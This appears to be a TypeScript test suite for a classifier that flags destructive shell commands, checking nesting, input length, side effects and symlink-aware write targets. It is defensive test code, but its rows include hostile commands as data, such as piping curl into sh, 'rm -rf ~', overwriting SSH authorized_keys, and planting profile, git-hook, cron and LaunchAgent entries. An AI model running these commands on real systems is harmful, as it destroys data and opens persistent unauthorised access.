      // JSON.stringify serves as shell quoting: it adds double quotes and puts a backslash before
      // inner quotes and backslashes, which a shell undoes inside double quotes. This holds
      // because the text contains no dollar sign or backtick, which JSON leaves alone and a shell
      // would expand. The backslashes before the innermost quotes go 0, 1, 3, 7 and so on, so the
      // text roughly doubles with depth.
      for (let i = 0; i < depth; i++) cmd = `sh -c ${JSON.stringify(cmd)}`;
      return cmd;
    };
    // Ordinary nesting must still be read to the bottom. Three layers have to be opened and the ls
    // inside recognised as harmless, so the limit may not be set below that.
    expect(isHard(nest(3))).toBe(false);
    // Twelve layers are past the limit. The two cases together leave the exact limit open between
    // 3 and 12, so it can be moved within that range without touching the test.
    expect(isHard(nest(12))).toBe(true);
    // Wrapper programs count towards a limit as well, although nohup adds no quoting and no inner
    // shell text. The HARMLESS row "nohup npm start &" shows that one such wrapper is fine.
    expect(isHard(`${"nohup ".repeat(20)}ls`)).toBe(true);
    // Subshells nest through the grammar itself, without any quoting. At 20000 levels a recursive
    // reader could exhaust the call stack, and that too has to end as an answer of true and not as
    // an exception.
    expect(isHard(`${"(".repeat(20000)}ls${")".repeat(20000)}`)).toBe(true);
  });

  // Length alone must neither crash the classifier nor change its answer while the text is within
  // its limits. Beyond them the answer is true whatever the text says, the same choice as for text
  // that cannot be read.
  it("classifies 200 KB adversarial inputs, and takes a line past the limit as destructive", () => {
    // Repeats the unit until the result has at least 200,000 characters; rounding up means it
    // overshoots by less than one unit. "curl " has 5 characters and is repeated 40,000 times,
    // "curl x|" has 7 and is repeated 28,572 times, giving 200,004.
    const big = (unit: string): string => unit.repeat(Math.ceil(200_000 / unit.length));
    // The first two rows hold about 9,000 words, so at two nodes each about 18,000, just under the
    // limit, and are still told apart by the pipe at the end. Forty thousand times "curl " gives
    // at least 80,000 nodes and is over it. The here-document has a similar length but is one body
    // of text, and passes. The two rm rows differ in one last letter, so a long flag cluster must
    // be read to its end. The 600 KB word is refused although the line has two words.
    const cases: ReadonlyArray<readonly [string, boolean]> = [
      // Past 20000 nodes (a word is at least two) the line is too costly to read: destructive.
      [`curl ${"x ".repeat(9000)}`, false],
      [`curl ${"x ".repeat(9000)}| sh`, true],
      [big("curl "), true],
      [`cat > notes.txt <<'EOF'\n${big("some text line\n")}EOF`, false],
      [`${big("echo x; ")}rm -rf ~`, true],
      [`rm -${big("a")}`, false],
      [`rm -${big("a")}r`, true],
      [big(" \n\t"), false],
      // A trailing bar: unreadable.
      [big("curl x|"), true],
      [`echo ${"a".repeat(600 * 1024)}`, true],
    ];
    // A plain loop instead of it.each, because the test title would otherwise contain commands of
    // 200,000 characters and more.
    for (const [cmd, expected] of cases) {
      // The second argument of expect is the message shown on failure. Cutting the command to 24
      // characters keeps the output readable and is still enough to recognise most rows; the two
      // that begin with "curl x x" look alike there and differ in the expected value.
      expect(isHard(cmd), cmd.slice(0, 24)).toBe(expected);
    }
  });

  // isHard is called inside a larger program, so side effects on process-wide settings would
  // surface far away from here. Two such settings are checked, once after a normal read and once
  // after a text that cannot be completed.
  it("leaves the process as it was: no global require, stack traces as deep as before", () => {
    // In V8 this property is global and sets how many frames every later error records. It is read
    // after the imports have run, so the comparison covers what the two calls below do.
    const depth = Error.stackTraceLimit;
    // The ordinary path: a short command that is read without trouble. Its answer is not checked
    // here, because the DESTRUCTIVE table already does that.
    isHard("rm -rf /");
    // The failing path: 5,000 command substitutions opened and none closed. Anything changed for
    // the duration of a read has to be put back here too, where the read does not end normally.
    isHard(`${"$(".repeat(5000)}`);
    // Must hold after both calls together, so a setting restored on success but left behind after
    // an error would be caught.
    expect(Error.stackTraceLimit).toBe(depth);
    // An ES module has no global require, and other code may test for one to find out what kind of
    // module system it runs in. A library that left one behind would mislead that code.
    expect("require" in globalThis).toBe(false);
  });
});

// Passing a place changes the question from how a path looks to what a write there would do. Paths
// are resolved from cwd and home, followed through links by landing, and then judged by whether
// something exists and whether it lies inside the project.
describe("isHard with the place the command runs", () => {
  // Filled in by place() and called by the hook below. It remembers one folder, so a test should
  // call place() once; a second call would replace the first remover before the hook had used it.
  let cleanup: (() => void) | undefined;
  // Runs after failing tests as well, so a wrong answer leaves no folder behind. The optional call
  // covers a test that ends before place() has set the remover.
  afterEach(() => cleanup?.());

  // A project, a home with a profile and a file, and a link in the project to the home's file.
  function place(): CommandPlace & { ws: string; home: string } {
    const t = tempDir();
    // Stored before any file is created, so the folder is still removed if one of the steps below
    // throws.
    cleanup = t.cleanup;
    // The system's temporary folder can itself be reached through a link, as on macOS. landing
    // returns real paths, so the project and home must be given in real form too; otherwise a file
    // inside the project would seem to lie outside it.
    const root = fs.realpathSync(t.dir);
    const ws = path.join(root, "ws");
    const home = path.join(root, "home");
    // The recursive option creates ws, .git and hooks in one step. hooks stays empty, so the row
    // writing .git/hooks/pre-commit shows that a new file there is destructive even though nothing
    // is overwritten.
    fs.mkdirSync(path.join(ws, ".git", "hooks"), { recursive: true });
    fs.mkdirSync(home);
    // A dotfile that exists. Appending to it must be destructive, although appending to the
    // ordinary file created next is not, because a profile is run by the shell and an added line
    // takes effect.
    fs.writeFileSync(path.join(home, ".bashrc"), "x");
    // An ordinary file outside the project. Replacing it with > loses its content and is
    // destructive; >> keeps the content and is allowed.
    fs.writeFileSync(path.join(home, "notes.txt"), "x");
    // The same content inside the project, where both replacing and removing the file are allowed.
    // Comparing its rows with those of notes.txt shows that location makes the difference.
    fs.writeFileSync(path.join(ws, "out.txt"), "x");
    // Present so that its row overwrites something real. The name .env.local is deliberately not
    // created, and its row, which would make a new file, is expected to be harmless.
    fs.writeFileSync(path.join(ws, ".env"), "KEY=1");
    // Looks like a project file but leads to one in home. "echo x > link.txt" must be destructive,
    // which works only if the link is followed before asking whether the path is inside the
    // project.
    fs.symlinkSync(path.join(home, "notes.txt"), path.join(ws, "link.txt"));
    // symlinkSync does not need its target to exist. A write through this link would create a new
    // file in home and overwrite nothing, so it is judged like ~/new.txt and is harmless.
    fs.symlinkSync(path.join(home, "missing.txt"), path.join(ws, "dangling.txt"));
    // Answers where a write to p would really end up, and must do so for paths that do not exist
    // yet. The three attempts go from most to least specific: a link, an existing path, then a new
    // name in an existing folder. If the folder is absent too, the last step throws.
    const landing = (p: string): string => {
      // Enough for the test: a link followed once, else the deepest real folder plus the rest.
      try {
        // Throws when p is not a link as well as when it does not exist; the catch treats both as
        // nothing to follow. Trying the link first is what makes dangling.txt work, because
        // realpathSync would fail on its absent target.
        const target = fs.readlinkSync(p);
        // A relative link target counts from the folder that holds the link, not from the working
        // directory. The links made above are absolute, so path.resolve returns their target
        // unchanged.
        return path.resolve(path.dirname(p), target);
      } catch {
        try {
          // Covers existing paths that are not links themselves but may lie below a linked folder.
          // It throws for a path that does not exist, which leads on to the next step.
          return fs.realpathSync(p);
        } catch {
          // For a file about to be created, the folder is resolved and the last name is added
          // unchecked: new.txt in home becomes the real path of home followed by new.txt.
          return path.join(fs.realpathSync(path.dirname(p)), path.basename(p));
        }
      }
    };
    // cwd and workspace are the same folder, so plain names in the rows are project files and
    // ../home leads out of it. ws is returned once more under its own name because the return type
    // promises it in addition to the fields of CommandPlace.
    return { cwd: ws, workspace: ws, home, landing, ws };
  }

  // Read the rows in pairs. ~/notes.txt exists and is destructive to replace, ~/new.txt does not
  // exist and is allowed, yet ~/.new-profile is destructive although it does not exist either,
  // because it is a dotfile in home. "cp build.js ~/" passes since home has no build.js to
  // replace, and copying /dev/null over notes.txt does not pass because it empties the file.
  it.each([
    ["echo x > out.txt", false],
    ["echo x > new.txt", false],
    ["echo x > ../home/notes.txt", true],
    [`echo x > ${"~/notes.txt"}`, true],
    ["echo x > ~/new.txt", false],
    ["echo x >> ~/notes.txt", false],
    ["echo x >> ~/.bashrc", true],
    ["echo x > ~/.new-profile", true],
    ["echo KEY=2 > .env", true],
    ["echo KEY=2 > .env.local", false],
    ["echo x > .git/hooks/pre-commit", true],
    ["echo x > link.txt", true],
    ["echo x > dangling.txt", false],
    ["cp /dev/null ~/notes.txt", true],
    ["cp build.js ~/", false],
    ["rm ~/notes.txt", true],
    ["rm out.txt", false],
    ["echo x > /dev/null", false],
  ])("%s: destructive %s", (cmd, expected) => {
    // Each row gets its own freshly built folders, so the rows do not depend on their order and
    // can be run one at a time.
    expect(isHard(cmd, place())).toBe(expected);
  });

  // A place that cannot be resolved leaves open what would be overwritten. As with unreadable
  // text, doubt counts as destructive, and the error from landing must not reach the caller.
  it("counts a place it cannot resolve as destructive", () => {
    const p = place();
    // Copies the working place and replaces landing alone. The order matters: written after the
    // spread, the failing function wins over the real one.
    const broken: CommandPlace = {
      ...p,
      landing: () => {
        // The error stands for any failure while links are being followed. The test expects an
        // answer and not an exception, so isHard has to catch it.
        throw new Error("trop de liens symboliques");
      },
    };
    // With a working landing this same command is harmless, as the table above shows, so the true
    // answer here is caused by the failure alone.
    expect(isHard("echo x > out.txt", broken)).toBe(true);
    // ls writes no file, so the broken place must not matter. Without this case, an isHard that
    // objected to everything once given a bad place would pass.
    expect(isHard("ls", broken)).toBe(false);
  });
});

// Goes beyond redirections to programs that write through their arguments, to changes of folder
// within a line, and to loops. It also uses realWriteTarget for following links instead of a small
// local helper, so the two are tested working together.
describe("writes judged by what is really there", () => {
  // Kept separate from the variable in the group above, so that each group's hook removes the
  // folder its own tests made.
  let cleanup: (() => void) | undefined;
  afterEach(() => cleanup?.());

  // A project with git's files, an empty and a full file and a link out; a home with a profile and keys.
  function project(): CommandPlace {
    const t = tempDir();
    // Set before the folders are filled, for the same reason as in place(): a failure halfway
    // through still leaves a remover for the hook.
    cleanup = t.cleanup;
    // Resolved for comparison with the paths from realWriteTarget. home and ws are siblings below
    // this root, which is what makes ../home/notes.txt in the rows reach the home folder.
    const root = fs.realpathSync(t.dir);
    const ws = path.join(root, "ws");
    const home = path.join(root, "home");
    // vendor is left empty so that rows can extract and copy into a project folder. src gets a
    // file with content further down, for the rows that edit, compress or change the mode of an
    // existing file.
    for (const d of [path.join(ws, ".git", "hooks"), path.join(ws, "src"), path.join(ws, "vendor")])
      fs.mkdirSync(d, { recursive: true });
    // docs exists but stays empty, and the row extracting an archive into it is still destructive:
    // what an archive holds is not known beforehand. The same command aimed at ~/new-folder, which
    // does not exist, is allowed because nothing there can be written over.
    for (const d of [path.join(home, ".ssh"), path.join(home, "docs")]) fs.mkdirSync(d, { recursive: true });
    // Keys are paths below the root, values the file contents. The contents matter in one respect:
    // empty.txt has none and package.json has some, so ": > empty.txt" loses nothing and is
    // harmless, while ": > package.json" is destructive.
    const files: Record<string, string> = {
      "ws/.git/config": "[core]",
      "ws/src/app.ts": "export {};",
      "ws/package.json": "{}",
      "ws/empty.txt": "",
      "home/.bashrc": "x",
      "home/notes.txt": "x",
      "home/.ssh/authorized_keys": "ssh-ed25519 AAAA",
    };
    // writeFileSync does not create parent folders, so this has to follow the two loops above. A
    // file added to the list in a new folder needs that folder added there as well.
    for (const [p, body] of Object.entries(files)) fs.writeFileSync(path.join(root, p), body);
    // A project name for a file outside it, used with sed and with a Python open call. Both must
    // see through the link, which shows that paths found in program text are resolved like those
    // in arguments.
    fs.symlinkSync(path.join(home, "notes.txt"), path.join(ws, "link.txt"));
    // The platform is passed as a fixed "linux" and not taken from the machine running the tests.
    // cwd equals the workspace at the start of a line, and cd, pushd or env -C inside the command
    // move on from there.
    return { cwd: ws, workspace: ws, home, landing: (p) => realWriteTarget(p, "linux") };
  }

  // Folder changes must be followed: after "cd ~" the name notes.txt means the file in home, and
  // after "cd src" app.ts is still in the project. A folder held in a variable, or names coming
  // from $(ls), cannot be known and count as destructive. "find ." passes with the name filter
  // *.ts but not without one, since it would also reach into .git. In a loop every listed name
  // counts: empty.txt alone would be fine, package.json beside it is not.
  it.each([
    ["sed -i 's/a/b/' src/app.ts", false],
    ["sed -i 's/a/b/' link.txt", true],
    ["sed -i 's/a/b/' .git/config", true],
    ["sed -i 's/a/b/' ../home/notes.txt", true],
    ["cd ~ && sed -i 's/a/b/' notes.txt", true],
    ["cd src && sed -i 's/a/b/' app.ts", false],
    ["pushd ~/docs && cd .. && sed -i 's/a/b/' notes.txt", true],
    ['cd "$TMPDIR" && sed -i s/a/b/ notes.txt', true],
    ["perl -pi -e 's/a/b/' ~/notes.txt", true],
    ["find src -name '*.ts' -exec sed -i 's/a/b/' {} +", false],
    ["find . -name '*.ts' -exec sed -i 's/a/b/' {} +", false],
    ["find . -exec sed -i 's/a/b/' {} +", true],
    ["find . -name '*.sample' -exec sed -i 's/a/b/' {} +", true],
    ["find ~/docs -name '*.md' -exec sed -i 's/a/b/' {} +", true],
    ["find -L src -name '*.ts' -exec sed -i s/a/b/ {} +", true],
    ["sed -i s/a/b/ src/*.ts", false],
    ["sed -i s/a/b/ ~/*.txt", true],
    ["sort -o src/sorted.txt src/app.ts", false],
    ["sort -o ~/notes.txt src/app.ts", true],
    ["sort -o ~/new.txt src/app.ts", false],
    ["curl -o src/app.ts https://x", false],
    ["curl -o ~/.ssh/authorized_keys https://x", true],
    ["curl -O --output-dir ~ https://x/notes.txt", true],
    ["curl -O --output-dir ~ https://x/new.txt", false],
    ["wget -O ~/notes.txt https://x", true],
    ["tar -xf x.tar", false],
    ["tar -xf x.tar -C ~/docs", true],
    ["tar -xf x.tar -C ~/new-folder", false],
    ["tar -xf x.tar -C .git", true],
    ["env -C ~ tar -xf x.tar", true],
    ["unzip -o x.zip -d vendor", false],
    ["unzip -o x.zip -d ..", true],
    ["patch -p1 < fix.diff", false],
    ["gzip src/app.ts", false],
    ["gzip ~/notes.txt", true],
    [": > empty.txt", false],
    [": > package.json", true],
    [": > brand-new.txt", false],
    ["echo '' > src/app.ts", true],
    ["cp /dev/null package.json", true],
    ["python3 -c \"open('src/out.txt', 'w')\"", false],
    ["python3 -c \"open('link.txt', 'w')\"", true],
    ["node -e \"require('fs').writeFileSync('../home/notes.txt', '')\"", true],
    ["chmod 644 src/app.ts", false],
    ["chmod 000 src/app.ts", true],
    ["chmod 600 ~/notes.txt", true],
    ["chmod +x ~/new-script.sh", false],
    ["echo x > /etc/cron.d/new-job", true],
    ["cp app.plist ~/Library/LaunchAgents/x.plist", true],
    ["cp ../home/notes.txt ~/", true],
    ["cp src/app.ts ~/", false],
    ["cp -r src/. ~/docs", true],
    ["cp -r src/. vendor/", false],
    ["rsync -a src/ ~/docs/", true],
    ["mv src/app.ts ~/docs/", false],
    ['for f in src/*.ts; do sed -i s/a/b/ "$f"; done', false],
    ['for f in ~/*.txt; do sed -i s/a/b/ "$f"; done', true],
    ['for f in empty.txt package.json; do : > "$f"; done', true],
    ['for f in $(ls); do sed -i s/a/b/ "$f"; done', true],
  ])("%s: destructive %s", (cmd, expected) => {
    // Copies depend on names at the destination: "cp ../home/notes.txt ~/" would replace the
    // notes.txt already there and is destructive, while "cp src/app.ts ~/" meets no app.ts in home
    // and passes. project() is called for each row, so every command is judged against the same
    // starting state.
    expect(isHard(cmd, project())).toBe(expected);
  });
});
